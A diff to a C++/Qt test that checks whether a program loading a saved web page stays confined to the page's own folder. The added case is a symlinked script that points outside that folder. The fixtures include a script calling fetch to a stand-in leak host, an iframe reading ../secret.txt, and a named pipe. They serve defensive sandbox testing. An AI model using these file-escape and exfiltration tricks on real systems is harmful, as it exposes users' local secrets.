@@ -74,7 +74,8 @@ QByteArray gzipStored(const QByteArray& bytes) {
     return out;
 }
 
-// A saved post (post.html and post_files/), beside a secret and a pipe. The page's scripts
+// A saved post (post.html and post_files/, which holds a link to a file outside it), beside
+// a secret and a pipe. The page's scripts
 // try every way a page has of reading another file into its document, synchronously, so
 // that anything they read would be in the document once it is loaded.
 const QByteArray kSavedPost = R"(<!DOCTYPE html><html><head>
@@ -109,6 +110,7 @@ try { for (var s of document.styleSheets) for (var r of s.cssRules) add(r.cssTex
 <iframe src="../secret.txt"></iframe>
 <script src="../outside.js"></script>
 <script src="post_files/pipe.js"></script>
+<script src="post_files/linked.js"></script>
 </body></html>)";
 
 const QByteArray kEntryScript = R"(
@@ -154,6 +156,11 @@ private slots:
         writeFile(files_.filePath(QStringLiteral("secret.css")), "a { content: 'SECRET-CSS' }");
         writeFile(files_.filePath(QStringLiteral("outside.js")),
                   "document.title = 'outside'; fetch('http://leak.example/outside-ran');");
+        // In the folder by its name, outside it by what it links to.
+        writeFile(files_.filePath(QStringLiteral("outside-entry.js")),
+                  "add('linked script ran');");
+        QVERIFY(QFile::link(files_.filePath(QStringLiteral("outside-entry.js")),
+                            files_.filePath(QStringLiteral("saved/post_files/linked.js"))));
         QVERIFY(::mkfifo(QFile::encodeName(files_.filePath(QStringLiteral("pipe"))), 0600) == 0);
         QVERIFY(
             ::mkfifo(QFile::encodeName(files_.filePath(QStringLiteral("saved/post_files/pipe.js"))),
@@ -162,7 +169,7 @@ private slots:
 
     // A saved page gathers with its own scripts, and reads no other file: not by XHR or
     // fetch, not a folder's listing, not a pipe (which would hang), not a frame, not a
-    // style sheet or a script outside its folder.
+    // style sheet or a script outside its folder, also by a link in the folder.
     void savedPageReadsOnlyItself() {
         const ProgramRun run = runProgram(
             {"--timeout", "20", QUrl::fromLocalFile(savedPost()).toString()}, {}, {}, 60'000);
